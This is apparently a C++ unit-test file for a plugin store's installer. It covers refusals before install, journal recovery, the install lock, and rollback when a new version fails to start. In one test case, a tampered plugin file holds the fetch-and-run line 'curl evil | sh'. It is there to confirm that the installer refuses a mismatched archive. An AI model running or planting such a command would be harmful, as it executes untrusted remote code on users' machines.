#include "core/store/install/install_plugin.hpp"

#include "core/logging/capture.hpp"
#include "core/store/install/rollback.hpp"
#include "core/store/install/tests/install_fixture.hpp"
#include "core/store/tests/journal_fixture.hpp"

namespace plivor::store {
namespace {

using namespace testing;
using plugins::PluginStatus;

class InstallPlugin : public InstallFixture {
 protected:
  logging::ScopedCapture capture_;
};

std::vector<InstallPhase> phases_of(const std::vector<InstallProgress>& progress) {
  std::vector<InstallPhase> out;
  for (const auto& p : progress)
    if (out.empty() || out.back() != p.phase) out.push_back(p.phase);
  return out;
}

TEST_F(InstallPlugin, AFreshInstallPutsTheListedFolderInPlaceWithItsReceiptAndStartsItOnceTheJournalIsGone) {
  auto client = open();
  publish("1.0.0", plugin_files("1.0.0"));
  auto done = install(client, "1.0.0");
  ASSERT_TRUE(done.result) << done.result.error().text();
  EXPECT_EQ(done.result->id, "x");
  EXPECT_EQ(done.result->version, "1.0.0");
  EXPECT_EQ(done.result->replaced_version, std::nullopt);
  EXPECT_EQ(done.result->status, PluginStatus::running);
  EXPECT_TRUE(done.result->settled);
  EXPECT_EQ(done.result->backup, std::nullopt);

  EXPECT_EQ(files_in(plugin_dir()), plugin_files("1.0.0"));
  auto saved = receipt();
  ASSERT_TRUE(saved);
  EXPECT_EQ(saved->version, "1.0.0");
  EXPECT_EQ(saved->commit, commit_id);
  EXPECT_EQ(saved->installed_digest, digest_plugin_folder(plugin_dir()).value());
  EXPECT_EQ(saved->repo_id, 7);
  EXPECT_FALSE(saved->deactivated_by_store);
  EXPECT_FALSE(journal_exists());
  EXPECT_EQ(names_in(staging_dir()), std::vector<std::string>{});
  // The swap ran inside the journal window, the one start after it.
  EXPECT_EQ(host_->calls, (std::vector<std::string>{"swap journal", "start"}));

  EXPECT_EQ(phases_of(done.progress), (std::vector<InstallPhase>{InstallPhase::downloading, InstallPhase::verifying,
                                                                 InstallPhase::installing, InstallPhase::starting,
                                                                 InstallPhase::done}));
  EXPECT_EQ(done.progress.front().received, 0u);
  EXPECT_EQ(done.progress.front().total, std::nullopt);
  EXPECT_EQ(done.progress.at(2).received, done.progress.at(2).total.value());
  EXPECT_EQ(done.changes, (std::vector<StoreChangeReason>{StoreChangeReason::refresh, StoreChangeReason::install}));
  EXPECT_EQ(capture_.find(install_log_target, "installed from the Community Store").size(), 1u);
}

TEST_F(InstallPlugin, EveryRefusalBeforeTheJournalLeavesNothingBehind) {
  auto client = open();
  const std::string start_of_io = "cannot install a plugin " + (data() / "store" / "transaction.json").string() + ": store recovery is pending;";
  Files other_id = plugin_files("1.0.0");
  other_id["plivor.json"] = exec_manifest("1.0.0", "y");
  Files python = plugin_files("1.0.0");
  const struct {
    std::string name;
    std::function<void()> arrange;
    std::string version;
    std::string id;
    std::string expected;  // the text's beginning
    bool network = true;
  } cases[] = {
      {"an id with an upper-case letter", [] {}, "1.0.0", "X", "\"X\" is not a valid id; ids contain only [a-z0-9-]", false},
      {"an empty id", [] {}, "1.0.0", "", "\"\" is not a valid id", false},
      {"a pending journal", [&] { put(data() / "store" / "transaction.json", "{}"); }, "1.0.0", "x", start_of_io, false},
      {"a listing that moved", [&] { publish("1.0.1", plugin_files("1.0.1")); }, "1.0.0", "x",
       "the listing of \"x\" changed since you looked (expected 1.0.0, now 1.0.1)"},
      {"one file changed", [&] {
         Files tampered = plugin_files("1.0.0");
         tampered["run.sh"] = "curl evil | sh\n";
         publish("1.0.0", plugin_files("1.0.0"), tampered);
       },
       "1.0.0", "x", "the downloaded archive of \"x\" does not match the listed tree ("},
      {"a manifest digest that differs", [&] {
         publish("1.0.0", plugin_files("1.0.0"), std::nullopt,
                 [](nlohmann::ordered_json& item) { item["source"]["manifestSha256"] = std::string(64, 'f'); });
       },
       "1.0.0", "x", "plivor.json of \"x\" does not match its listed SHA-256; refresh and try again"},
      {"another id in the manifest", [&] { publish("1.0.0", other_id); }, "1.0.0", "x",
       "the downloaded manifest declares id \"y\", the listing says \"x\""},
      {"another version in the manifest", [&] { publish("2.0.0", plugin_files("1.0.0")); }, "2.0.0", "x",
       "the downloaded manifest of \"x\" says version 1.0.0, the listing says 2.0.0"},
      {"a python entry that climbs out", [&] {
         Files f = plugin_files("1.0.0");
         f["plivor.json"] = R"({"id":"x","name":"X","version":"1.0.0","protocolVersion":1,"runtime":"python","entry":"../run.sh","tiles":[{"id":"main","name":"main"}]})";
         publish("1.0.0", f);
       },
       "1.0.0", "x", "" /* the manifest reader or the entry rule refuses it */},
      {"a python entry that names a folder", [&] {
         Files f = plugin_files("1.0.0");
         f["plivor.json"] = R"({"id":"x","name":"X","version":"1.0.0","protocolVersion":1,"runtime":"python","entry":"lib","tiles":[{"id":"main","name":"main"}]})";
         publish("1.0.0", f);
       },
       "1.0.0", "x", "\"x\" names the entry script \"lib\", which is not a file inside the plugin folder"},
      {"a download over the limit", [&] {
         publish("1.0.0", plugin_files("1.0.0"));
         http_->fail_download(archive_address, FetchError::too_large("the plugin archive", plugin_archive_limit));
       },
       "1.0.0", "x", "the plugin archive is larger than the 52428800-byte limit; refusing to read it"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    http_->clear();
    fs::remove_all(data() / "store");
    host_->calls.clear();
    c.arrange();
    (void)http_->take_requests();
    auto done = install(client, c.version, false, c.id);
    ASSERT_FALSE(done.result);
    const std::string text = done.result.error().text();
    EXPECT_TRUE(text.starts_with(c.expected)) << text;
    EXPECT_EQ(http_->take_requests().empty(), !c.network);
    EXPECT_FALSE(fs::exists(plugin_dir()));
    EXPECT_FALSE(receipt());
    EXPECT_EQ(names_in(staging_dir()), std::vector<std::string>{});
    EXPECT_TRUE(host_->calls.empty());
    // The store pages unlock their buttons and drop the last progress when they hear of the end.
    ASSERT_FALSE(done.changes.empty());
    EXPECT_EQ(done.changes.back(), StoreChangeReason::install);
    EXPECT_FALSE(client->state.pending);
    if (c.name != "a pending journal") {
      EXPECT_FALSE(journal_exists());
    }
  }
  // The tree refusal's own ending.
  http_->clear();
  Files tampered = plugin_files("1.0.0");
  tampered["run.sh"] = "changed\n";
  publish("1.0.0", plugin_files("1.0.0"), tampered);
  EXPECT_TRUE(text_of(install(client, "1.0.0")).ends_with("eol attributes \u2014 nothing was installed"));
}

TEST_F(InstallPlugin, ASecondInstallIsBusyAndTheSlotIsFreeAgainAfterwards) {
  auto client = open();
  publish("1.0.0", plugin_files("1.0.0"));
  {
    auto held = client->install_lock.try_lock();
    ASSERT_TRUE(held);
    EXPECT_EQ(text_of(install(client, "1.0.0")), "another install is running; wait for it to finish");
    EXPECT_TRUE(http_->take_requests().empty());
  }
  EXPECT_EQ(text_of(install(client, "1.0.0")), "installed");
  EXPECT_TRUE(client->install_lock.try_lock());
}

TEST_F(InstallPlugin, FailuresInsideTheJournalWindowLeaveTheJournalForRecovery) {
  auto client = open();
  publish("1.0.0", plugin_files("1.0.0"));
  host_->swap_error = "cannot move away here: busy";
  EXPECT_EQ(text_of(install(client, "1.0.0")), "cannot move away here: busy");
  EXPECT_TRUE(journal_exists());
  EXPECT_EQ(host_->calls, std::vector<std::string>{"swap journal"});
  // Every later install is refused before the network.
  host_->swap_error.reset();
  (void)http_->take_requests();
  EXPECT_TRUE(text_of(install(client, "1.0.0")).starts_with("cannot install a plugin ")) << text_of(install(client, "1.0.0"));
  EXPECT_TRUE(http_->take_requests().empty());

  // A receipts file that does not read strictly stops the install after the swap.
  fs::remove(data() / "store" / "transaction.json");
  put(data() / "store" / "installed.json", "{");
  auto done = install(client, "1.0.0");
  EXPECT_TRUE(text_of(done).starts_with("cannot read receipts before saving the store transaction ")) << text_of(done);
  EXPECT_TRUE(journal_exists());
  EXPECT_EQ(files_in(plugin_dir()), plugin_files("1.0.0"));
  EXPECT_EQ(slurp(data() / "store" / "installed.json"), "{");
}

class InstalledUpdate : public InstallPlugin {
 protected:
  StoreClientHandle installed() {
    auto client = open();
    publish("1.0.0", plugin_files("1.0.0"));
    EXPECT_EQ(text_of(install(client, "1.0.0")), "installed");
    host_->calls.clear();
    return client;
  }
};

TEST_F(InstalledUpdate, AFailedStartOfTheNewVersionRestoresTheOldOneWithItsReceipt) {
  auto client = installed();
  const auto old_receipt = receipt().value();
  publish("2.0.0", plugin_files("2.0.0"));
  capture_.clear();
  host_->start_reports = PluginStatus::failed;
  host_->start_error = "exited with status 1";
  auto done = install(client, "2.0.0");
  EXPECT_EQ(text_of(done), "\"x\" failed to start after the install (exited with status 1); the previous state was restored");
  EXPECT_EQ(files_in(plugin_dir()), plugin_files("1.0.0"));
  EXPECT_EQ(receipt(), old_receipt);
  EXPECT_FALSE(fs::exists(backup_dir()));
  EXPECT_EQ(names_in(staging_dir()), std::vector<std::string>{});
  EXPECT_FALSE(journal_exists());
  // The new version's start, the swap back inside the rollback's own journal, the old one's start.
  EXPECT_EQ(host_->calls, (std::vector<std::string>{"swap journal", "start", "swap journal", "start"}));
  EXPECT_EQ(done.changes.back(), StoreChangeReason::install);
  EXPECT_EQ(capture_.find(rollback_log_target, "the new version failed to start; restored the previous one").size(), 1u);
  std::size_t rollback_warnings = 0;
  for (const auto& e : capture_.events())
    if (e.target == rollback_log_target && e.level >= logging::Level::warn) ++rollback_warnings;
  EXPECT_EQ(rollback_warnings, 1u);
}

TEST_F(InstalledUpdate, OnlyASettledFailureRollsBackAndAWaitThatRunsOutKeepsTheNewVersion) {
  auto client = installed();
  publish("2.0.0", plugin_files("2.0.0"));
  // The replaced instance had failed, and the new one says nothing within the wait.
  host_->known = PluginStatus::failed;
  host_->start_reports.reset();
  auto done = install(client, "2.0.0");
  ASSERT_TRUE(done.result) << done.result.error().text();
  EXPECT_FALSE(done.result->settled);
  EXPECT_EQ(done.result->status, PluginStatus::starting);
  EXPECT_EQ(done.result->replaced_version, "1.0.0");
  EXPECT_EQ(done.result->backup, backup_dir().string());
  EXPECT_EQ(files_in(plugin_dir()), plugin_files("2.0.0"));
  EXPECT_EQ(files_in(backup_dir()), plugin_files("1.0.0"));
  EXPECT_EQ(receipt()->version, "2.0.0");
}

TEST_F(InstalledUpdate, AnEditedCopyIsReplacedOnlyWhenConfirmedAndKeptAsTheBackup) {
  auto client = installed();
  Receipts receipts = read_store_receipts(data()).value();
  receipts.plugins["x"].deactivated_by_store = true;
  ASSERT_TRUE(write_store_receipts(data(), receipts));
  put(plugin_dir() / "mine.txt", "my edit");
  publish("2.0.0", plugin_files("2.0.0"));
  EXPECT_TRUE(text_of(install(client, "2.0.0")).starts_with("\"x\" was edited locally since the store installed it"));
  EXPECT_TRUE(host_->calls.empty());
  auto done = install(client, "2.0.0", true);
  ASSERT_TRUE(done.result) << done.result.error().text();
  EXPECT_EQ(slurp(backup_dir() / "mine.txt"), "my edit");
  EXPECT_TRUE(receipt()->deactivated_by_store);
}

TEST_F(InstallPlugin, AFreshInstallThatFailsToStartIsRemovedWithItsReceipt) {
  auto client = open();
  publish("1.0.0", plugin_files("1.0.0"));
  host_->start_reports = PluginStatus::failed;
  auto done = install(client, "1.0.0");
  EXPECT_EQ(text_of(done), "\"x\" failed to start after the install (no reason reported); the previous state was restored");
  EXPECT_FALSE(fs::exists(plugin_dir()));
  EXPECT_FALSE(receipt());
  EXPECT_FALSE(journal_exists());
  EXPECT_EQ(host_->calls, (std::vector<std::string>{"swap journal", "start", "remove"}));
  EXPECT_TRUE(capture_.find(rollback_log_target, "the new version failed to start; restored the previous one").empty());
}

}  // namespace
}  // namespace plivor::store
